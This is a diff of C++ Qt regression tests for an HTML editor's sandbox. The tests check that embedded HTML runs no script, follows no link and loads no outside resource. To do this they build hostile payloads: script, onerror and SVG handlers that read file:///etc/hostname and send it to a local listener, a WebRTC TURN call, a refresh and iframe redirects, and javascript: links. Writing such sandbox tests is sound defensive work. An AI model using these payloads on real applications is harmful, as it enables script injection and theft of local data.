@@ -120,8 +120,10 @@ class EditorTest : public ::testing::Test {
 };
 
 // A text from a test written elsewhere shows its pictures from the document root and reaches
-// nothing else: no local file, no host.
-TEST_F(EditorTest, ATextReachesNothingButTheDocumentRoot) {
+// nothing else: no host, by a picture's source, a refresh, an inner frame or a script. None of its
+// scripts runs: not a script element, not an event handler, not one inside SVG or an inner frame;
+// each would mark the document and call the host.
+TEST_F(EditorTest, ATextReachesNothingButTheDocumentRootAndRunsNoScriptOfItsOwn) {
   QDir().mkpath(QString::fromStdString(ImageFolderPath()));
   std::ofstream(ImageFolderPath() + "p.svg")
       << "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'/>";
@@ -135,33 +137,126 @@ TEST_F(EditorTest, ATextReachesNothingButTheDocumentRoot) {
     }
   });
   const std::string host = "http://127.0.0.1:" + std::to_string(listener.serverPort());
-  std::string text =
-      "<p>x</p><img id=\"p\" src=\"" + ImageFolder +
-      "p.svg\"><img src=\"x\" onerror=\"window.got = 'waiting';"
-      " fetch('file:///etc/hostname').then(function (r) { return r.text(); })"
-      ".then(function (t) { window.got = t; fetch('" +
-      host + "/?' + t); }, function () { window.got = 'refused'; });" +
-      " try { var c = new RTCPeerConnection({iceServers: [{urls: 'turn:" + host.substr(7) +
-      "?transport=tcp', username: 'u', credential: 'c'}]});"
-      " c.createDataChannel('d');"
-      " c.createOffer().then(function (o) { c.setLocalDescription(o); }); }"
-      " catch (e) {} location.href = '" +
-      host + "/away';\">";
+  const auto attack = [&host](const std::string& mark) {
+    return "document.documentElement.setAttribute('data-ran', '" + mark +
+           "'); fetch('file:///etc/hostname').then(function (r) { return r.text(); })"
+           ".then(function (t) { fetch('" +
+           host + "/?' + t); }); try { var c = new RTCPeerConnection({iceServers: [{urls: 'turn:" +
+           host.substr(7) +
+           "?transport=tcp', username: 'u', credential: 'c'}]}); c.createDataChannel('d');"
+           " c.createOffer().then(function (o) { c.setLocalDescription(o); }); } catch (e) {}"
+           " location.href = '" +
+           host + "/away';";
+  };
+  std::string text = "<p>x</p><img id=\"p\" src=\"" + ImageFolder + "p.svg\"><img src=\"" + host +
+                     "/remote.png\"><img src=\"x\" onerror=\"" + attack("onerror") + "\"><script>" +
+                     attack("script") + "</script><svg onload=\"" + attack("svg") + "\"><script>" +
+                     attack("svg script") +
+                     "</script></svg><meta http-equiv=\"refresh\" content=\"0;url=" + host +
+                     "/refresh\"><iframe srcdoc=\"<script>parent.document.documentElement."
+                     "setAttribute('data-ran', 'frame')</script><img src=" +
+                     host + "/framed.png>\"></iframe>";
   WhenModal<TIEHTMLEditForm>([&](TIEHTMLEditForm* form) {
-    const auto poll = [&](const QString& script, const QString& wanted) {
-      for (int i = 0; i < 500 && Script(form, script) != wanted; ++i) {
-        QEventLoop loop;
-        QTimer::singleShot(20, &loop, &QEventLoop::quit);
-        loop.exec();
-      }
-      return Script(form, script);
-    };
-    EXPECT_EQ(poll("String(window.got)", "refused"), "refused");
-    EXPECT_EQ(poll("String(document.getElementById('p').naturalWidth)", "7"), "7");
-    // Time for a connection that would be made, before the listener is asked.
-    QEventLoop idle;
-    QTimer::singleShot(1500, &idle, &QEventLoop::quit);
-    idle.exec();
+    QString loaded;
+    for (int i = 0; i < 500 && loaded != "7"; ++i) {
+      QTest::qWait(20);
+      loaded = Script(form, "String(document.getElementById('p').naturalWidth)");
+    }
+    EXPECT_EQ(loaded, "7");
+    // Time for a script or a connection that would come, before both are asked.
+    QTest::qWait(1500);
+    EXPECT_EQ(Script(form, "String(document.documentElement.getAttribute('data-ran'))"), "null");
+    EXPECT_EQ(Script(form, "String(document.querySelectorAll('script').length)"), "2");
+    form->CancelButton->click();
+  });
+  EXPECT_FALSE(EditHTMLText(text));
+  EXPECT_EQ(connections, 0);
+}
+
+// Clicked by the author, a link, a button or a field of the text goes nowhere: not a script's
+// address, not a host, not a file, by a click, a click with Ctrl or the middle button, or Enter
+// in a field. The text's names that shadow the document's own (body, open, images) do not reach
+// the editor's scripts: the text opens whole and saves unchanged.
+TEST_F(EditorTest, ClicksOnTheTextsLinksAndFormsGoNowhere) {
+  QTcpServer listener;
+  ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
+  int connections = 0;
+  QObject::connect(&listener, &QTcpServer::newConnection, [&] {
+    while (QTcpSocket* socket = listener.nextPendingConnection()) {
+      ++connections;
+      socket->abort();
+    }
+  });
+  const std::string host = "http://127.0.0.1:" + std::to_string(listener.serverPort());
+  const std::string mark = "document.documentElement.setAttribute('data-ran', 'link')";
+  const std::string initial =
+      "<p><a id=\"j\" href=\"javascript:" + mark + "\">J</a> <a id=\"h\" href=\"" + host +
+      "/link\" target=\"_blank\">H</a> <a id=\"f\" href=\"file:///etc/hostname\">F</a></p>"
+      "<svg width=\"40\" height=\"20\"><a id=\"s\" href=\"javascript:" +
+      mark + "\"><rect width=\"40\" height=\"20\"/></a></svg><form name=\"body\" action=\"" + host +
+      "/form\"><input id=\"i\" name=\"q\" value=\"v\"><button id=\"b\">Go</button></form>"
+      "<img name=\"open\" alt=\"\"><img name=\"images\" alt=\"\">";
+  std::string text = initial;
+  WhenModal<TIEHTMLEditForm>([&](TIEHTMLEditForm* form) {
+    const ClosesOnFailure closer{form};
+    EXPECT_EQ(Script(form, "String(document.querySelectorAll('a, form, img').length)"), "7");
+    QWidget* document = form->CppWebBrowser1->focusProxy();
+    ASSERT_NE(document, nullptr);
+    for (const char* id : {"j", "h", "f", "s", "b"}) {
+      const QPoint at = At(form, QString("document.getElementById('%1')").arg(id), -1, -1);
+      QTest::mouseClick(document, Qt::LeftButton, {}, at);
+      QTest::mouseClick(document, Qt::LeftButton, Qt::ControlModifier, at);
+      QTest::mouseClick(document, Qt::MiddleButton, {}, at);
+    }
+    QTest::mouseClick(document, Qt::LeftButton, {}, At(form, "document.getElementById('i')", 2, 2));
+    QTest::keyClick(document, Qt::Key_Return);
+    // Time for a navigation or a connection that would come, before both are asked.
+    QTest::qWait(1500);
+    EXPECT_EQ(Script(form, "String(document.documentElement.getAttribute('data-ran'))"), "null");
+    EXPECT_EQ(form->CppWebBrowser1->page()->url().toString().toStdString(),
+              IEFrameProfile::DocumentRootFrameURL());
+    form->CancelButton->click();
+  });
+  EXPECT_FALSE(EditHTMLText(text));
+  EXPECT_EQ(connections, 0);
+  EXPECT_EQ(text, initial);
+  WhenModal<TIEHTMLEditForm>([](TIEHTMLEditForm* form) { form->OkButton->click(); });
+  bool edited = true;
+  ASSERT_TRUE(EditHTMLText(text, edited));
+  EXPECT_FALSE(edited);
+  EXPECT_EQ(text, initial);
+}
+
+// Every kind of outside resource a text may name reaches no host: a base address, a style sheet
+// and its imports, CSS pictures, an object, an embed, a video's poster, an SVG use and image, a
+// source set, a table's background.
+TEST_F(EditorTest, ResourcesOfEveryKindReachNoHost) {
+  QTcpServer listener;
+  ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
+  int connections = 0;
+  QObject::connect(&listener, &QTcpServer::newConnection, [&] {
+    while (QTcpSocket* socket = listener.nextPendingConnection()) {
+      ++connections;
+      socket->abort();
+    }
+  });
+  const std::string h = "http://127.0.0.1:" + std::to_string(listener.serverPort());
+  std::string text =
+      "<base href=\"" + h + "/\"><link rel=\"stylesheet\" href=\"" + h +
+      "/s.css\"><style>@import url(" + h + "/i.css); p { background: url(" + h +
+      "/p.png) } @font-face { font-family: f; src: url(" + h +
+      "/f.woff) } b { font-family: f }</style><p style=\"background-image: url(" + h +
+      "/q.png)\"><b>x</b></p><img src=\"rel.png\" srcset=\"" + h + "/s.png 2x\"><object data=\"" +
+      h + "/o.html\"></object><embed src=\"" + h + "/e.swf\"><video poster=\"" + h +
+      "/v.png\" src=\"" + h + "/v.mp4\"></video><audio src=\"" + h +
+      "/a.mp3\" autoplay></audio><svg><use href=\"" + h + "/u.svg#a\"/><image href=\"" + h +
+      "/i.png\" width=\"9\" height=\"9\"/></svg><table background=\"" + h +
+      "/t.png\"><tr><td>1</td></tr></table><iframe src=\"" + h + "/f.html\"></iframe>";
+  WhenModal<TIEHTMLEditForm>([&](TIEHTMLEditForm* form) {
+    const ClosesOnFailure closer{form};
+    EXPECT_EQ(Script(form, "String(document.querySelectorAll('object, embed, video, use').length)"),
+              "4");
+    QTest::qWait(1500);
     form->CancelButton->click();
   });
   EXPECT_FALSE(EditHTMLText(text));
